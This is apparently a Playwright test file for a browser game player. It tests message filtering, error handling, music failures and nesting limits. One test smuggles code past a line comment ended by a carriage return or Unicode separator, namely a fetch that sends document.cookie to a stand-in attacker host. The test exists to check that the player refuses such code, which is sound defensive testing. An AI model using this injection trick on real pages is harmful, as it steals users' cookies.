import { expect, test, type Page } from "@playwright/test";
import type { ProjectDocument } from "../../src/content/types.js";
import {
  builtDocument,
  errorBox,
  framesPassed,
  holdBridge,
  messagesDelivered,
  music,
  musicUrl,
  quietWav,
  screen,
  screens,
  serveDocument,
  widget,
  widgets,
} from "./helpers.js";

const versionText = (page: Page) => widget(page, widgets.versionText);

/** A copy of the document whose version text tells which copy the player took. */
function marked(label: string): ProjectDocument {
  // Only the version text differs, so the label on the home screen names the document that was
  // taken; the unmarked build shows "alpha 0.2.0" there.
  const copy = builtDocument();
  (copy.widgetMap[widgets.versionText]!.attributes as { content: string }).content = label;
  return copy;
}

test("run messages from another window, of another kind, or after the first are ignored", async ({ page }) => {
  await holdBridge(page);
  await page.goto("/");
  // A frame posts a run message to the page before the real one comes.
  await page.evaluate((foreign) => {
    const frame = document.createElement("iframe");
    document.body.appendChild(frame);
    (frame.contentWindow as unknown as { eval(code: string): void }).eval(
      `parent.postMessage(${JSON.stringify({ type: "run", options: foreign })}, "*")`,
    );
    window.postMessage({ type: "start", options: foreign }, "*");
    window.postMessage("run", "*");
  }, marked("from a frame"));
  await messagesDelivered(page);
  expect(await page.locator("#root").innerHTML()).toBe("");

  await page.evaluate(() => (window as any).__fireReady());
  await expect(versionText(page)).toHaveText("alpha 0.2.0");
  // A second run message, even from the page itself, changes nothing.
  await page.evaluate((second) => window.postMessage({ type: "run", options: second }, "*"), marked("second"));
  await messagesDelivered(page);
  await framesPassed(page, 2);
  await expect(versionText(page)).toHaveText("alpha 0.2.0");
  await expect(page.locator("[data-screen-id]")).toHaveCount(3);
});

test("a broken program shows one readable error and nothing keeps failing", async ({ page }) => {
  const broken = builtDocument();
  // The leading line feed keeps the call on a line of its own, whatever the compiled text ends
  // with.
  broken.blockCode += "\nfetch('https://elsewhere.example/');";
  await serveDocument(page, broken);
  const errors: string[] = [];
  // Logged errors and uncaught exceptions go into one list, so a failure counts whichever way it
  // surfaces.
  page.on("console", (m) => m.type() === "error" && errors.push(m.text()));
  page.on("pageerror", (e) => errors.push(e.message));
  await page.goto("/");
  await expect(errorBox(page)).toBeVisible();
  await expect(errorBox(page)).toContainText("fetch");
  // Thirty frames after the refusal: time enough for anything left running to fail again.
  await framesPassed(page, 30);
  // One entry is allowed for the refusal itself; a loop still failing each frame would add about
  // thirty.
  expect(errors.length).toBeLessThanOrEqual(1);
});

for (const [name, end] of [
  ["a carriage return", "\r"],
  ["a line separator", "\u2028"],
  ["a paragraph separator", "\u2029"],
] as const) {
  test(`code after a line comment that ${name} ends never runs, and the page says where it stands`, async ({
    page,
  }) => {
    const attack = builtDocument();
    // The compiled text ends with a line feed, so the comment stands first on the line after its last.
    const commentLine = attack.blockCode.split("\n").length;
    attack.blockCode += `// x${end}fetch("https://attacker.invalid/?c=" + document.cookie);\n`;
    const reached: string[] = [];
    await page.route("https://attacker.invalid/**", (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 204 });
    });
    await serveDocument(page, attack);
    await page.goto("/");
    // The refusal comes before anything of the program runs.
    await expect(errorBox(page)).toContainText(`line ${commentLine}, column 1: a line comment`);
    await framesPassed(page, 10);
    expect(reached).toEqual([]);
  });
}

test("slow music starts when it arrives, without a warning, and the game plays meanwhile", async ({ page }) => {
  const warnings: string[] = [];
  page.on("console", (m) => m.type() === "warning" && warnings.push(m.text()));
  await page.route(musicUrl, async (route) => {
    await new Promise((r) => setTimeout(r, 1500));
    await route.fulfill({ contentType: "audio/wav", body: quietWav(30) });
  });
  await page.goto("/");
  await widget(page, widgets.settingsButton).click();
  await expect(screen(page, screens.settings)).toBeVisible();
  await widget(page, widgets.exitButton).click();
  await expect
    .poll(() => music(page).evaluate((a: HTMLAudioElement) => !a.paused && a.currentTime > 0), { timeout: 10_000 })
    .toBe(true);
  expect(warnings).toEqual([]);
});

test("music that fails while playing falls silent with one warning, and the game plays on", async ({ page }) => {
  const warnings: string[] = [];
  page.on("console", (m) => m.type() === "warning" && warnings.push(m.text()));
  await page.route(musicUrl, (route) => route.fulfill({ contentType: "audio/wav", body: quietWav(30) }));
  await page.goto("/");
  await expect.poll(() => music(page).evaluate((a: HTMLAudioElement) => !a.paused)).toBe(true);
  await music(page).evaluate((a: HTMLAudioElement) => {
    // A dispatched error event does not stop the element by itself, so the pause supplies the
    // silence that a real failure would bring.
    a.pause();
    a.dispatchEvent(new Event("error"));
  });
  await expect.poll(() => warnings.length).toBe(1);
  // The music loop asks for the sound once a frame; twenty of its passes later it is still silent.
  await framesPassed(page, 20);
  expect(await music(page).evaluate((a: HTMLAudioElement) => a.paused)).toBe(true);
  // Counted again after the twenty frames, because the poll above would also pass just before a
  // second warning came.
  expect(warnings).toHaveLength(1);
  await widget(page, widgets.startButton).click();
  await widget(page, widgets.gatherButton).click();
  await expect(widget(page, widgets.handVotesText)).toHaveText("10");
});

for (const [what, depth, message] of [
  ["one level deeper than gridMap's limit", 17, "gridMap nests objects and arrays more than 16 deep here"],
  ["deeper than any document may nest", 40, "the document nests objects and arrays more than 32 deep here"],
] as const) {
  test(`a document with a container nested ${what} is refused at start, with the place it goes too deep`, async ({
    page,
  }) => {
    const deep = builtDocument() as unknown as Record<string, unknown>;
    let v: unknown = [];
    for (let i = 2; i < depth; i++) v = [v];
    deep["gridMap"] = { a: v };
    await serveDocument(page, deep);
    await page.goto("/");
    await expect(errorBox(page)).toContainText(`$.gridMap.a[0]`);
    await expect(errorBox(page)).toContainText(message);
    await expect(page.locator("[data-screen-id]")).toHaveCount(0);
  });
}
